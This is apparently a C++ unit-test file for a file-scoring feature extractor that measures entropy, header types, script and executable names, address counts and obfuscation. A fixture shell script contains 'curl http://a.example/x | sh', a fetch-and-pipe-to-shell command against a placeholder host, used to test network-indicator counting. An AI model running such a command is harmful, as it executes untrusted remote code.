#include "kin_recall/feature_extractor.hpp"

#include <gtest/gtest.h>

#include <cmath>
#include <random>
#include <string>
#include <vector>

#include "common/regex.hpp"
#include "common/text.hpp"
#include "support/test_support.hpp"

namespace oxlan::kin_recall {
namespace {

using testing::TempDir;

TEST(FeatureExtractor, MissingAndEmptyFiles) {
  const TempDir dir;
  const FeatureExtractor extractor;
  ScanFeatures scan;
  scan.compression_ratio = 150.0;
  EXPECT_EQ(extractor.extract_from_file(dir / "nothing.exe", &scan), FeatureVector(15, 0.0));

  const auto vector = extractor.extract_from_file(dir.write("empty.sh", ""), &scan);
  FeatureVector expected(15, 0.0);
  expected[3] = 150.0;
  expected[7] = 1.0;
  EXPECT_EQ(vector, expected);
}

TEST(FeatureExtractor, SmallFixtureFiles) {
  const TempDir dir;
  const FeatureExtractor extractor;

  // A shell script: header id 15, script suffix, two web addresses and one dotted address.
  const std::string script = "#!/bin/sh\ncurl http://a.example/x | sh\nwget https://b.example/y\nping 10.0.0.1\n";
  const FeatureVector vector = extractor.extract_from_file(dir.write("fetch.sh", script));
  EXPECT_NEAR(vector[0], std::log2(static_cast<double>(script.size())) / 30.0, 1e-15);
  EXPECT_EQ(vector[1], FeatureExtractor::entropy(script) / 8.0);
  EXPECT_EQ(vector[2], 15.0 / 16.0);
  EXPECT_EQ(vector[6], 0.0);
  EXPECT_EQ(vector[7], 1.0);
  EXPECT_EQ(vector[8], 3.0 / 50.0);
  EXPECT_EQ(vector[9], 0.0);
  for (const std::size_t scan_only : {3, 4, 5, 10, 11, 12, 13, 14}) EXPECT_EQ(vector[scan_only], 0.0);

  // One repeated byte: no entropy; 1024 bytes: size position 10/30.
  const FeatureVector flat = extractor.extract_from_file(dir.write("flat.bin", std::string(1024, 'A')));
  EXPECT_NEAR(flat[0], 10.0 / 30.0, 1e-15);
  EXPECT_EQ(flat[1], 0.0);
  EXPECT_EQ(flat[6], 1.0);

  // Obfuscation: a 101-character alphanumeric line counts, a 100-character one and one with
  // "+" do not; "\x41" and "\X42" count once each.
  const std::string obfuscated =
      std::string(101, 'a') + "\n" + std::string(100, 'b') + "\n" + std::string(150, 'c') + "+\n" + "\\x41\\X42\n";
  EXPECT_EQ(extractor.extract_from_file(dir.write("o.txt", obfuscated))[9], 3.0 / 100.0);
  // Letters and digits beyond ASCII count as such: 101 of them count, with a middle dot among
  // them or in fewer than 101 characters (though more than 100 bytes) they do not.
  std::string letters;
  for (int i = 0; i < 101; ++i) letters += i % 2 == 0 ? "\u00e9" : "\u0663";  // é and an Arabic-Indic 3
  const std::string wide_lines = letters + "\n" + letters.substr(0, 100) + "\u00b7" + letters.substr(100) + "\n" +
                                 letters.substr(0, 120) + "\n" + "a" + letters + "+\n";
  EXPECT_EQ(extractor.extract_from_file(dir.write("w.txt", wide_lines))[9], 1.0 / 100.0);

  // Address counting: version-like numbers count, five-digit groups do not, and a match may
  // start inside a longer number.
  const std::string addresses = "1.2.3.4 3.11.4.2 999.999.999.999 10.0.19045.1 1234.5.6.7 HTTP://X ftp://y";
  EXPECT_EQ(extractor.extract_from_file(dir.write("a.txt", addresses))[8], 4.0 / 50.0);

  // Schemes and escapes are counted as their needles occur, next to one another and to near
  // misses.
  struct Counted {
    std::string text;
    double network;
    double obfuscation;
  };
  const Counted counted[] = {
      {"httphttp://http:/https:/https://httpss://", 2.0 / 50.0, 0.0},
      {"http://https://http://x", 3.0 / 50.0, 0.0},
      {"\\\\x \\\\\\X \\x\\X\\ \\", 0.0, 4.0 / 100.0},
      {"HTTP://x \\y x\\", 0.0, 0.0},
  };
  for (const Counted& c : counted) {
    const FeatureVector vector = extractor.extract_from_file(dir.write("c.txt", c.text));
    EXPECT_EQ(vector[8], c.network) << c.text;
    EXPECT_EQ(vector[9], c.obfuscation) << c.text;
  }
}

TEST(FeatureExtractor, HeadersNamesAndScanResult) {
  struct Header {
    std::string bytes;
    int id;
  };
  const Header headers[] = {
      {"%PDF-1.7", 13},
      {"BZh91AY&SY", 7},
      {std::string("\x7f"
                   "ELF\x02",
                   5),
       1},
      {std::string("\xfd"
                   "7zXZ\x00",
                   6),
       8},
      {std::string("\x00"
                   "asm\x01",
                   5),
       16},
      {"<!doctype html>", 0},
      {"#! /bin/sh", 0},
      {std::string("PK\x05\x06", 4), 0},
      {std::string("\xce\xfa\xed\xfe", 4), 0},
      {"M", 0},
  };
  for (const Header& header : headers) EXPECT_EQ(FeatureExtractor::detect_type_id(header.bytes), header.id);

  const TempDir dir;
  const FeatureExtractor extractor;
  EXPECT_EQ(extractor.extract_from_file(dir.write("SETUP.EXE", "x"))[6], 1.0);
  EXPECT_EQ(extractor.extract_from_file(dir.write("tool.PS1", "x"))[7], 1.0);
  for (const char* name : {"archive.tar.gz", ".bashrc", "Makefile", "name."}) {
    const FeatureVector vector = extractor.extract_from_file(dir.write(name, "x"));
    EXPECT_EQ(vector[6] + vector[7], 0.0) << name;
  }

  ScanFeatures scan;
  scan.file_type = "pdf";
  scan.archive_depth = 3;
  scan.archive_file_count = 500;
  scan.behavioral_match = 0.7;
  const FeatureVector with_scan = extractor.extract_from_file(dir.write("doc.bin", "MZ"), &scan);
  EXPECT_EQ(with_scan[2], 0.8125);
  EXPECT_EQ(with_scan[4], 0.3);
  EXPECT_EQ(with_scan[5], 0.5);
  EXPECT_EQ(with_scan[14], 0.7);
  scan.file_type = "no-such-type";
  EXPECT_EQ(extractor.extract_from_file(dir / "doc.bin", &scan)[2], 0.0);

  // A folder cannot be read: only the size and the name flags are filled.
  std::filesystem::create_directory(dir / "folder.sh");
  const FeatureVector folder = extractor.extract_from_file(dir / "folder.sh");
  EXPECT_EQ(folder[1] + folder[2] + folder[8] + folder[9], 0.0);
  EXPECT_EQ(folder[7], 1.0);
}

TEST(FeatureExtractor, AddressCountIsTheExpressionsMatchCount) {
  const common::Regex address = common::Regex::must(R"(\d{1,3}\.\d{1,3}\.\d{1,3}\.\d{1,3})");
  const auto expect_same = [&](const std::string& text) {
    EXPECT_EQ(detail::count_addresses(text), address.find_all(text).size()) << text;
  };
  // Digits of other scripts (two, three and four bytes each) count as digits, as they do for
  // the expression; the gaps straddle the distances at which the search groups dots.
  const std::string arabic = "\u0664", devanagari = "\u0967", math = "\U0001D7D8";
  const std::string crafted[] = {
      "",
      "1.2.3",
      "10.0.0.1",
      "1.2.3.4.5.6.7.8.9",
      "1234.5678.9.0.1.2.3.4",
      "999.999.999.9999.1",
      "x" + math + math + math + "." + math + math + math + "." + math + math + math + "." + math + math + math + "y",
      arabic + "." + devanagari + "." + math + "." + arabic + arabic + arabic + arabic,
      "1.2.3.4" + std::string(18, '5') + ".6.7.8",
      "1.2.3." + math + math + math + math + math + math + "1.2.3.4",
      "1.2.3." + std::string(20, '4') + "." + std::string(5, ' ') + "1.2.3.4",
      std::string(30, '.') + "1" + std::string(30, '.'),
  };
  for (const std::string& text : crafted) expect_same(text);

  const std::vector<std::string> fragments = {"1",
                                              "23",
                                              "456",
                                              "7890",
                                              ".",
                                              ".",
                                              ".",
                                              " ",
                                              "a",
                                              "\u00e9",
                                              arabic,
                                              devanagari,
                                              math,
                                              std::string(13, 'z'),
                                              std::string(31, '9')};
  std::mt19937 random(42);
  for (int round = 0; round < 3000; ++round) {
    std::string text;
    const std::size_t count = random() % 120;
    for (std::size_t i = 0; i < count; ++i) text += fragments[random() % fragments.size()];
    expect_same(text);
    if (HasFailure()) return;
  }
}

TEST(FeatureExtractor, TwoPrefixesDecodeAsEachAlone) {
  // Cuts inside, between and beside sequences of every length, well-formed or not.
  const std::string fragments[] = {"a",    "\u00e9", "\u0967", "\U0001D7D8",   "\xc3",    "\xe0\xa4", "\xf0\x9d\x9f",
                                   "\x80", "\xbf",   "\xff",   "\xed\xa0\x80", "\xc0\xaf"};
  std::mt19937 random(7);
  for (int round = 0; round < 3000; ++round) {
    std::string raw;
    const std::size_t count = random() % 40;
    for (std::size_t i = 0; i < count; ++i) raw += fragments[random() % std::size(fragments)];
    const std::size_t cut = random() % (raw.size() + 2);
    const auto [shorter, longer] = detail::decode_two_prefixes(raw, cut);
    EXPECT_EQ(shorter, common::text::decode_utf8_drop(std::string_view(raw).substr(0, cut))) << raw << " / " << cut;
    EXPECT_EQ(longer, common::text::decode_utf8_drop(raw)) << raw << " / " << cut;
    if (HasFailure()) return;
  }
}

}  // namespace
}  // namespace oxlan::kin_recall
